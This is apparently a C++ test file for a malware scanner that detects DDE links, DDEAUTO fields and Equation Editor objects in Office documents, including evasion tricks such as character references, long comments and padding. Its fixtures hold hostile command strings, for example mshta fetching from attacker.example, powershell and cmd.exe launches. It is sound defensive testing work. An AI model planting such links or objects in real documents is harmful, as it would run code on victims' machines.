         // Here the topic says nothing. The web address after the program in the service takes the
         // place of a program in the topic, which the mshta case before it lacked.
         return workbookWith(
             d, {Part("xl/externalLinks/externalLink1.xml", externalLink("mshta.exe http://attacker.example/a", "x"))});
       },
       kDDELinkName},
      // The external links stream by; only their ddeLink elements count.
      {"DDE link whose attributes are written with character references",
       [](const t::TempDir& d) {
         // After parsing, the service is powershell and the topic is -c "a.exe" > x, so both
         // values must be decoded before they are matched.
         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml",
                                      externalLink("power&#115;hell", "-c &quot;a&#46;exe&quot; &gt; x"))});
       },
       kDDELinkName},
      {"DDE link of a prefixed element after a workbook link of 300,000 cached cells",
       [](const t::TempDir& d) {
         // The cells come to about 14 million characters, so the link stands far behind the start
         // of the part. Around it are things that mislead a plain text search: a ddeLink tag in a
         // comment, a line break after the element's name, the topic before the service, and a
         // note attribute whose value is "/>".
         std::string cells;
         for (int i = 0; i < 300000; ++i) cells += "<x:cell r=\"A" + std::to_string(i + 1) + "\" t=\"s\"><x:v>7</x:v></x:cell>";
         return workbookWith(
             d, {Part("xl/externalLinks/externalLink1.xml",
                      t::XmlDecl() + "<x:externalLink xmlns:x=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
                                     "<x:externalBook><!-- <x:ddeLink> --><x:sheetDataSet><x:sheetData sheetId=\"0\"><x:row r=\"1\">" +
                          cells + "</x:row></x:sheetData></x:sheetDataSet></x:externalBook>"
                                  "<x:ddeLink\n  ddeTopic=\"a.exe\" note=\"/>\" ddeService=\"powershell\"/></x:externalLink>")});
       },
       kDDELinkName},
      // A comment that runs over several of the pieces the part is read in.
      {"DDE link after a comment of 200,000 characters",
       [](const t::TempDir& d) {
         // The comment holds 50,000 hyphens with a blank after each, and a lone ">", none of which
         // ends it. A reader that closes the comment too early, or loses its place at the edge of
         // a piece, would misread the link that follows.
         return workbookWith(
             d, {Part("xl/externalLinks/externalLink1.xml",
                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><!--" +
                          dashes(100000) + " > " + std::string(100000, 'c') +
                          "--><ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/></externalLink>")});
       },
       kDDELinkName},
      {"DDE link only inside a comment of 200,000 characters",
       [](const t::TempDir& d) {
         // The link stands in the middle, with about 100,000 characters on either side, so the
         // comment's start is long past when the link is read. A reader that forgets between
         // pieces that it is inside a comment would report it.
         return workbookWith(
             d, {Part("xl/externalLinks/externalLink1.xml",
                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><!--" +
                          std::string(100000, 'c') + "<ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/>" +
                          dashes(100000) + " -->" + "<externalBook/></externalLink>")});
       },
       ""},
      {"DDE link only inside a comment and a CDATA section",
       [](const t::TempDir& d) {
         // Both copies have the service and topic that hit as a real element in the case with the
         // long comment, so the lack of a hit comes from where they stand.
         return workbookWith(
             d, {Part("xl/externalLinks/externalLink1.xml",
                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
                                     "<!-- <ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/> -->"
                                     "<externalBook><![CDATA[<ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/>]]>"
                                     "</externalBook></externalLink>")});
       },
       ""},
      {"DDE in a part of another name",
       [](const t::TempDir& d) {
         // The same service and topic hit in a part named externalLink1.xml, so the part's name
         // alone makes the difference here.
         return workbookWith(d, {Part("xl/externalLinks/link.XML", externalLink("powershell", "a.exe"))});
       },
       ""},
      {"DDEAUTO as Word writes it with leading blanks",
       [](const t::TempDir& d) {
         // The paragraph has the field's begin mark but no end mark, so the hit rests on the field
         // code alone and not on a complete field. The backslashes are doubled in the XML itself,
         // as they are in a field code.
         return docx(d, {Part("word/document.xml",
                              t::WordDocument(
                                  "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText "
                                  "xml:space=\"preserve\"> DDEAUTO "
                                  "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r></w:p>"))});
       },
       kDDEAutoName},
      {"DDEAUTO where the document is read in two pieces",
       [](const t::TempDir& d) { return docx(d, {Part("word/document.xml", fieldAcrossPieces(false))}); }, kDDEAutoName},
      {"a field's blanks across the pieces the document is read in",
       [](const t::TempDir& d) { return docx(d, {Part("word/document.xml", fieldAcrossPieces(true))}); }, kDDEAutoName},
      // LibreOffice reads its first field's code as "DDEAUTO c:\\windows\\...".
      {"the shared DDE sample's field, written without xml:space",
       [](const t::TempDir&) { return t::OpenXMLTestData("dde-test.docx"); }, kDDEAutoName},
      {"DDEAUTO only in the text",
       [](const t::TempDir& d) {
         // The word stands in ordinary text, not in a w:instrText element, so Word shows it and
         // runs nothing.
         return docx(d, {Part("word/document.xml", t::WordDocument(t::WordParagraph("DDEAUTO is a field")))});
       },
       ""},
      {"the harmless documents", [](const t::TempDir&) { return t::OpenXMLTestData("harmless-clean.docx"); }, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    // The directory is declared in the loop body, so the package made in it is still there while
    // the scan reads it.
    Scanned s = attack(c.make(dir));
    EXPECT_EQ(s.error, "");
    EXPECT_EQ(s.name, c.name);
  }
}

// A compound file whose root entry carries the Equation Editor 3.0 class,
// padded to `size` bytes.
std::string equationObject(size_t size) {
  t::CfbLayout layout;
  std::vector<uint8_t> cfb = t::BuildCfb(
      t::CfbNode::Storage("Root Entry", {t::CfbNode::Stream("Equation Native", std::vector<uint8_t>(4096, 0x11))}), {},
      &layout);
  // In the byte order a compound file stores a class id: the first three fields little-endian, the
  // last eight bytes as they are written.
  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
                             0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
  // The root storage is directory entry 0, and a directory entry keeps its class id at offset 80.
  // The finished file is changed in place, so no sector moves.
  std::copy(clsid, clsid + 16, cfb.begin() + layout.EntryOffset(0) + 80);
  std::string s(cfb.begin(), cfb.end());
  // Pads with zero bytes and never cuts: a size of 0, or one below the file's own length, leaves
  // the object as it was built.
  if (s.size() < size) s.resize(size, '\0');
  return s;
}

// The object must lie in word/embeddings, have the extension .bin in small letters and begin as a
// compound file. The two bytes "MZ" in front push the compound file's signature off the start, so
// that case gives no hit. Three bytes are too few for the signature, and must end in no hit
// without an error.
TEST(OoxmlExtendAttack, EmbeddedEquationEditorObjects) {
  struct Case {
    const char* what;
    std::string part;
    // A std::string, since the objects are full of zero bytes and their exact length is what the
    // size cases test.
    std::string bytes;
    bool hit;
  } cases[] = {
      {"a small object", "word/embeddings/oleObject1.bin", equationObject(0), true},
      {"of 1,024,000 bytes", "word/embeddings/oleObject1.bin", equationObject(1024000), true},
      // Deliberately a hit: an object longer than this was once read but not
      // searched, so padding the exploit's object hid it. Every object read
      // is searched, however long.
      {"one byte longer", "word/embeddings/oleObject1.bin", equationObject(1024001), true},
      {"three bytes", "word/embeddings/oleObject1.bin", "\xD0\xCF\x11", false},
      {"not a compound file", "word/embeddings/oleObject1.bin", "MZ" + equationObject(0), false},
      {"another folder", "word/media/oleObject1.bin", equationObject(0), false},
      {"another extension", "word/embeddings/oleObject1.BIN", equationObject(0), false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    t::WriteFile(dir / "object.bin", c.bytes);
    Scanned s = attack(docx(dir, {t::PartFromFile(c.part, dir / "object.bin")}));
    EXPECT_EQ(s.error, "");
    EXPECT_EQ(s.name, c.hit ? kEquationName : "");
  }
}

// A workbook that loads its object on opening, the object of each class
// under which Office starts the Equation Editor, or an ordinary picture.
TEST(OoxmlExtendAttack, EquationEditorObjectsOfEveryClassTheEditorRuns) {
  // The clsid goes into the workbook that is built, and oleClass is the same class as olefile
  // prints it, which ties the two spellings together. The picture is embedded in the same way with
  // native data of the same length, so the class is left to decide.
  const struct {
    const char* what;
    t::Clsid clsid;
    std::string oleClass;
    std::string name;
  } cases[] = {
      {"Equation 3.0", t::Equation3Class(), "0002CE02-0000-0000-C000-000000000046", kEquationName},
      {"Equation 2.0", t::Equation2Class(), "00021700-0000-0000-C000-000000000046", kEquationName},
      {"a picture", t::PictureClass(), "0003000A-0000-0000-C000-000000000046", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    t::EquationWorkbook(dir / "lure.xlsx", c.clsid);
    // What python3-olefile reads of the object: its root class and its
    // native data.
    std::string facts;
    // Checks the fixture with a reader independent of the scanner, which needs a Python with
    // olefile installed. ASSERT stops the test if the command fails, as the facts would then mean
    // nothing. The stream's name begins with the character 1; its backslash is doubled here so
    // that Python, not C++, reads the escape.
    ASSERT_EQ(t::Run(t::Python() + " -c " +
                         t::ShellQuote("import io, sys, zipfile, olefile\n"
                                       "o = olefile.OleFileIO(io.BytesIO(zipfile.ZipFile(sys.argv[1]).read("
                                       "'xl/embeddings/oleObject1.bin')))\n"
                                       "print(o.root.clsid, len(o.openstream('\\x01Ole10Native').read()))") +
                         " " + t::ShellQuote(dir / "lure.xlsx"),
                     &facts),
              0);
    // The command prints the class, a blank, the length of the native data and a line break, so
    // the expected text ends in " 90\n".
    EXPECT_EQ(facts, c.oleClass + " 90\n");
    Scanned s = attack(dir / "lure.xlsx");
    EXPECT_EQ(s.error, "");
    EXPECT_EQ(s.name, c.name);
  }
}

// Sets apart two states that look alike: a null package is the caller's mistake and gives an error
// with a fixed text, while a package object without an open file gives a result without a hit.
TEST(OoxmlExtendAttack, WithoutAPackage) {
  scanclean::CONTEXT ctx;
  EXPECT_EQ(ScanOoxmlExtendAttack(ctx, nullptr).errorText(), "ooxml object is nil");
  // Without the file open there is no package to read: no hit, no error.
  openxml::OPENXML pkg;
  // The context gets a name but no reader, so the scan must return normally without opening the
  // path itself.
  ctx.Filename = "/nonexistent/a.docx";
  auto r = ScanOoxmlExtendAttack(ctx, &pkg);
  // Stops the test on an error, because the next line reads the value that only a successful
  // result holds.
  ASSERT_TRUE(r.ok());
  EXPECT_EQ(r->VirusName, "");
}

}  // namespace
}  // namespace sifter::ext_scan_clean
